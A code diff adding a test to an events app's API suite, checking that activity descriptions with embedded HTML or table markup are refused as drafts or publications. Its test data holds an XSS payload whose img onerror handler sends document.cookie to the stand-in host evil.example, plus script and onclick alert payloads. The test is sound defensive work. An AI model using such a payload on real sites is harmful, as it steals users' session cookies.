@@ -147,6 +147,23 @@ describe('own activities', () => {
     assert.equal((await mine(token)).length, 2, 'refused publications stored nothing');
   });
 
+  test('own content holds text and pictures only: a page paragraph is refused, as draft or publication', async () => {
+    const token = await t.signIn(freshPhone());
+    const page = '<img src=x onerror="fetch(\'https://evil.example/?\'+document.cookie)"><script>alert(1)</script>';
+    const paragraphs = [`__mivo_html__ ${page}`, `前言 __mivo_html__ ${page}`, `__mivo_table__ <table><tr><td onclick="alert(1)">1</td></tr></table>`];
+    for (const type of ['draft', 'normal']) {
+      for (const p of paragraphs) {
+        const r = await t.api('/useractivity', { token, body: record({ type }, (x) => (x.details.describe = [{ title: '活动介绍', text: ['正文', p] }])) });
+        assert.ok(isFailure(r), `${type}: ${p}`);
+        assert.equal(r.body.msg, '活动详情只能包含文字和图片');
+      }
+    }
+    assert.equal((await mine(token)).length, 0, 'nothing was stored');
+    // what the publish form writes (text, pictures, text mentioning markup) still goes through
+    const plain = record({}, (x) => (x.details.describe = [{ title: '活动介绍', text: ['<b>不是标签</b>', `__mivo_img__ ${t.base}/oss/file/seed/poster-2-1080x640.png`] }]));
+    assert.equal((await t.api('/useractivity', { token, body: plain })).body.code, 0);
+  });
+
   test('the approve command approves records under review', async () => {
     const token = await t.signIn(freshPhone());
     const ids = [];
